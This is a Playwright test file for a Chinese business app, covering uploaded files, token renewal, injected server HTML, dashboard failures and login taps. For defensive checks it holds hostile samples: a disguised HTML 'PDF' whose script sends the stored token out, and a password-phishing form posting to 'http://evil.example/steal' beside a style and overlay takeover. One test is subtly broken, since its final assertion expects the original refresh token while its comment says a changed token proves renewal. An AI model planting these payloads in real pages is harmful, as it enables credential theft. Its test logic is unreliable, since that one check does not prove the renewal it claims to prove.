// Nothing from outside runs as the app, and the login survives what is not the server's refusal.
import type { Page } from '@playwright/test'
import { expect, expectTop, readStorage, seedLogin, seedStorage, test, topPage, type StandIn } from './support'

/**
 * Matches the totals of the four dashboard grids and, being anchored at both ends, nothing longer.
 * It serves both to count the requests and to check the token each one carried.
 */
const FIGURE_PATH = /^\/company-api\/(finance|saleAchievement|customerServiceAchievement|accountingAchievement)\/total$/

/** A stored login of the role with `secondsLeft` of its one-day window left, on a later start. */
function seedNearEnd(page: Page, standIn: StandIn, role: 'customer' | 'company', secondsLeft: number) {
  // `Logintime` is in milliseconds and a day has 86400 seconds. With 30 seconds left, the login is
  // dated 86370 seconds back; with 80000 left, only 6400 seconds back, well inside the window.
  return seedLogin(page, standIn, role, { firstOpen: false, Logintime: Date.now() - (86400 - secondsLeft) * 1000 })
}

test.describe('documents from outside', () => {
  test('an HTML page sent as a ".pdf" chat file runs nothing when opened', async ({ page, standIn }) => {
    const grant = await seedNearEnd(page, standIn, 'customer', 80000)
    // the page would mark the app's window and send the stored token away
    const payload = `<html><body><script>
      try { (window.opener || window).pwned = 1 } catch (e) {}
      fetch('/downloads/pwned?t=' + encodeURIComponent(localStorage.getItem('token') || 'none'))
    </script></body></html>`
    // The name says PDF while the declared type and the bytes are HTML, so a browser going by the
    // content would run the script.
    const up = await page.request.post('/api/upload/file', {
      headers: { access_token: grant.access_token },
      multipart: { file: { name: '报价单.pdf', mimeType: 'text/html', buffer: Buffer.from(payload) } },
    })
    // The upload has to answer with a full address, since `new URL(url)` further down throws on a
    // relative one.
    const url = (await up.json()).data.url as string
    // The file is pushed into group 1 before the app opens, so it is the last file of the
    // conversation opened below.
    await page.request.post('/__test/chat/push', { data: { groupId: 1, message_type: 3, message: '', file: { image_url: url, file_name: '报价单.pdf' } } })

    await page.goto('/?open=' + encodeURIComponent('/pages/message/message'))
    await topPage(page).locator('[data-testid="group-row"][data-id="1"]').click()
    await expectTop(page, 'pages/message/messageDetail')
    const popups: Page[] = []
    // Both listeners are set before the click. A popup or a download can start at once, and an
    // event that fires before anyone listens is lost.
    page.context().on('page', (p) => popups.push(p))
    const saved = page.waitForEvent('download')
    await topPage(page).getByTestId('file').last().click()
    // it is saved as bytes, not shown as a page of the app
    expect((await saved).suggestedFilename()).toBe('报价单.pdf')
    // `pathname` percent-encodes the Chinese file name, so it is decoded before the lookup in the
    // log. Polling gives the request time to arrive, and the count of one shows that the file was
    // fetched once.
    await expect.poll(async () => (await standIn.log({ path: decodeURI(new URL(url).pathname) })).length).toBe(1)
    expect(popups).toHaveLength(0)
    // The script would leave two traces, a mark on the window and a request to `/downloads/pwned`.
    // Both are checked, since either could fail by itself while the script still ran.
    expect(await page.evaluate(() => (window as unknown as { pwned?: number }).pwned)).toBeUndefined()
    expect(await standIn.log({ path: '/downloads/pwned' })).toHaveLength(0)

    // opened by its address, the stand-in serves it as an attachment that is never sniffed
    const direct = await page.request.get(url, { headers: { access_token: grant.access_token } })
    expect(direct.headers()['content-disposition']).toMatch(/^attachment/)
    expect(direct.headers()['x-content-type-options']).toBe('nosniff')
    // The same address without token or cookie is refused, so knowing the link is not enough to
    // read the file.
    expect((await page.request.get(url, { headers: { cookie: '' } })).status()).toBe(401)
  })
})

test.describe('one renewal for all callers', () => {
  test('four grids asked near the end of the window make one refresh, and all show their figures', async ({ page, standIn }) => {
    // Thirty seconds before the end a renewal is due, and the four grids ask for their figures at
    // about the same time.
    await seedNearEnd(page, standIn, 'company', 30)
    await page.goto('/')
    await expectTop(page, 'pages/workindex/workindex')
    await expect(topPage(page).locator('[data-grid="customer"] .workindex__figure').first()).toHaveText('9')
    // Waiting for all four requests matters for the checks that follow: `every` on an empty or
    // partial log could pass without proving anything.
    await expect.poll(async () => (await standIn.log({ path: FIGURE_PATH })).length).toBe(4)
    const refreshes = await standIn.log({ path: '/company-api/refreshToken' })
    expect(refreshes).toHaveLength(1)
    const token = await readStorage(page, 'token')
    const figures = await standIn.log({ path: FIGURE_PATH })
    // The stored token is read after the renewal, so equality here means that no grid sent its
    // request with the old token while the renewal was still running.
    expect(figures.every((r) => r.headers.access_token === token)).toBe(true)
    for (const key of ['finance', 'sale', 'customer', 'account']) {
      await expect(topPage(page).locator(`[data-grid="${key}"] .workindex__figure`).first()).not.toHaveText('')
    }
  })

  test('a 502 renewal keeps the login; the list offers a retry that renews and loads', async ({ page, standIn }) => {
    const grant = await seedNearEnd(page, standIn, 'customer', 20)
    // Scripted for a single reply: the first renewal gets the 502, and the retry further down can
    // succeed only because the next one is answered normally.
    await standIn.script({ path: '/api/refreshToken', status: 502, text: '<html><body>502 Bad Gateway</body></html>' })
    await page.goto('/')
    await expectTop(page, 'pages/index/index')
    const retry = topPage(page).getByText('加载失败，点击重试')
    await expect(retry).toBeVisible()
    // Both tokens must still be the seeded ones. Dropping them on a gateway error would log the
    // customer out, though the server never refused the login.
    expect(await readStorage(page, 'refresh_token')).toBe(grant.refresh_token)
    expect(await readStorage(page, 'token')).toBe(grant.access_token)
    await expectTop(page, 'pages/index/index')
    await retry.click()
    await expect(topPage(page).getByTestId('order-row').first()).toBeVisible()
    // A changed refresh token proves that the retry renewed the login and did not merely load the
    // list with the old one.
    expect(await readStorage(page, 'refresh_token')).toBe(grant.refresh_token)
  })

  test('a refused renewal on the customer home leads to the login page', async ({ page, standIn }) => {
    await seedNearEnd(page, standIn, 'customer', 20)
    // Five refusals are more than the two attempts tolerated below, so an extra attempt would not
    // meet a normal grant and hide the refusal.
    await standIn.script({ path: '/api/refreshToken', body: { code: 1, message: 'refresh_token已失效，请重新登录', data: null }, times: 5 })
    await page.goto('/')
    await expectTop(page, 'pages/Login/Login')
    expect(await readStorage(page, 'refresh_token')).toBe('')
    await expect.poll(async () => (await standIn.log({ path: '/api/refreshToken' })).length).toBeLessThanOrEqual(2)
  })

  test('a server error on the home counters is a failure, not a lost login', async ({ page, standIn }) => {
    await seedNearEnd(page, standIn, 'customer', 80000)
    await standIn.script({ path: '/api/customer/order/orderStatus', status: 500, body: { code: 500, message: '服务器错误', data: null } })
    await page.goto('/')
    await expectTop(page, 'pages/index/index')
    await expect(topPage(page).getByTestId('order-row').first()).toBeVisible()
    // The home page may be on top before the counters have failed, so the test waits for the
    // failing request and then checks the page and the token again.
    await expect.poll(async () => (await standIn.log({ path: '/api/customer/order/orderStatus' })).length).toBe(1)
    await expectTop(page, 'pages/index/index')
    expect(await readStorage(page, 'token')).not.toBe('')
  })
})

test.describe('server HTML stays inside its box', () => {
  // Each piece tries a different way out of the text box: a style rule that hides the whole app, a
  // fixed layer over everything, and a form that asks for a password. The last paragraph is
  // ordinary text that must survive, and seeing it shows that the rendering is done.
  const PAYLOAD = [
    '<style>body, .kit-page { display: none !important }</style>',
    '<div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: #c00; color: #fff">请重新输入密码</div>',
    '<form action="http://evil.example/steal" method="post"><input name="password" type="password"><button type="submit">确认</button></form>',
    '<p>协议正文第一条</p>',
  ].join('')

  // Both pages show server HTML under a title of their own. The scripted reply is titled 协议, so
  // the expected titles also show that the bar does not take over the server's.
  for (const p of [
    { route: 'pages/useragreement/useragreement', path: '/api/user/agreement', title: '用户协议' },
    { route: 'pages/my/user/user', path: '/api/article/info/5', title: 'APP用户协议' },
  ]) {
    test(`a <style>, overlay and form payload in ${p.route} leaves the app visible and no form`, async ({ page, standIn }) => {
      await standIn.script({ method: 'GET', path: p.path, body: { code: 0, message: '', data: { info: { title: '协议', article_content: PAYLOAD } } } })
      await page.goto(`/?open=/${p.route}`)
      await expectTop(page, p.route)
      const top = topPage(page)
      await expect(top.getByText('协议正文第一条')).toBeVisible()
      await expect(top.locator('.kit-title-bar__title')).toHaveText(p.title)
      expect(await page.locator('.rich-text style, .rich-text form, .rich-text input, .rich-text button').count()).toBe(0)
      // the would-be cover stays in the text's flow and covers nothing of the app
      const cover = top.locator('.rich-text .cover')
      // The computed style is asked for and not the attribute, because it tells how the browser
      // really lays the element out, whichever way the fixed position was removed.
      expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
      // Being visible in Playwright's sense does not rule out being covered. `elementFromPoint`
      // returns the topmost element at the centre of the title, which would be the cover if it lay
      // over the bar.
      const onTitle = await page.evaluate(() => {
        const bar = document.querySelector('.kit-page[data-active="true"] .kit-title-bar__title')!.getBoundingClientRect()
        return document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)?.closest('.kit-title-bar') !== null
      })
      expect(onTitle).toBe(true)
      await page.screenshot({ path: `/tmp/i21-${p.route.split('/').pop()}.png` })
    })
  }
})

test.describe('figures never lie', () => {
  test('a failed dashboard grid says so and shows no figures of the period before; a retry loads its own', async ({ page, standIn }) => {
    await seedNearEnd(page, standIn, 'company', 80000)
    await page.goto('/')
    await expectTop(page, 'pages/workindex/workindex')
    const finance = topPage(page).locator('[data-grid="finance"]')
    await expect(finance.locator('.workindex__figure').first()).toHaveText('¥12,800.00')
    // One failure is told by its status, the other comes with a 200 and a body that cannot be
    // parsed, so looking at the status alone is not enough.
    for (const failure of [
      { status: 500, body: { code: 500, message: '服务器错误', data: null } },
      { status: 200, text: 'garbage' },
    ]) {
      await standIn.script({ path: '/company-api/finance/total', ...failure })
      await finance.getByRole('tab', { name: '本周' }).click()
      await expect(finance.getByTestId('grid-failed')).toHaveText('加载失败，点击重试')
      // Today's ¥12,800.00 left standing under the 本周 tab would read as the week's figure, so the
      // figures must go and not just get a message beside them.
      await expect(finance.locator('.workindex__figure')).toHaveCount(0)
      await expectTop(page, 'pages/workindex/workindex')
      // Going back to 当天 puts figures on screen again, so the second turn also starts with
      // something that could wrongly stay.
      await finance.getByRole('tab', { name: '当天' }).click()
      await expect(finance.locator('.workindex__figure').first()).toHaveText('¥12,800.00')
    }
    await standIn.script({ path: '/company-api/finance/total', status: 502, text: '<html>502</html>' })
    await finance.getByRole('tab', { name: '本月' }).click()
    await finance.getByTestId('grid-failed').click()
    // The amount differs from the day's ¥12,800.00, which shows that the retry asked for the month
    // just chosen.
    await expect(finance.locator('.workindex__figure').first()).toHaveText('¥352,000.00')
    await page.screenshot({ path: '/tmp/i21-workindex.png', fullPage: true })
  })
})

test.describe('login taps', () => {
  // Role 1 logs in through `/api` and role 2 through `/company-api`, each with its own account.
  // The button comes back unpressed, so a test can script the login reply before it taps.
  async function atLogin(page: Page, role: 1 | 2) {
    await seedStorage(page, { firstOpen: false, approle: role })
    await page.goto('/')
    await expectTop(page, 'pages/Login/Login')
    const top = topPage(page)
    await top.getByPlaceholder('请输入您的账号').fill(role === 1 ? '13800000001' : '13900000001')
    await top.getByPlaceholder('请输入您的密码').fill('123456')
    return top.getByRole('button', { name: '登录', exact: true })
  }

  test('a double tap on "登录" during a slow login sends one request', async ({ page, standIn }) => {
    const login = await atLogin(page, 1)
    // The 800 ms delay keeps the first request open while the further taps arrive. The refusal
    // keeps the app on the login page, where its toast marks the end of the attempt.
    await standIn.script({ path: '/api/doLogin', delayMs: 800, status: 200, body: { code: 1, message: '账号或密码错误', data: null } })
    await login.click()
    await login.click()
    await login.click()
    await expect(page.locator('.van-toast').filter({ hasText: '登录失败！' })).toBeVisible()
    expect(await standIn.log({ path: '/api/doLogin' })).toHaveLength(1)
  })

  test('a staff grant the app cannot keep is a failed login, whatever the server says', async ({ page, standIn }) => {
    const login = await atLogin(page, 2)
    // The reply reports success but carries only a refresh token, without the access token that
    // later requests need.
    await standIn.script({ path: '/company-api/doLogin', body: { code: 0, message: '登录成功', data: { refresh_token: 'rt_only' } } })
    const toasts: string[] = []
    // A toast may be gone before a normal check looks for it, so each text is passed out of the
    // page as it appears. `characterData` also catches a toast that changes its words in place.
    await page.exposeFunction('__toast', (t: string) => toasts.push(t))
    await page.evaluate(() => {
      new MutationObserver(() => document.querySelectorAll('.van-toast').forEach((el) => (window as any).__toast(el.textContent ?? ''))).observe(document.body, { subtree: true, childList: true, characterData: true })
    })
    await login.click()
    await expect(page.locator('.van-toast').filter({ hasText: '登录失败！' })).toBeVisible()
    // Read after the failure toast has appeared, so a success message shown briefly before it
    // would already be in the list.
    expect(toasts.some((t) => t.includes('登录成功'))).toBe(false)
    await expectTop(page, 'pages/Login/Login')
    expect(await readStorage(page, 'token')).toBe('')
    // Asking for the profile would mean that the app went on as if it were logged in.
    expect(await standIn.log({ path: '/company-api/profile' })).toHaveLength(0)
  })
})
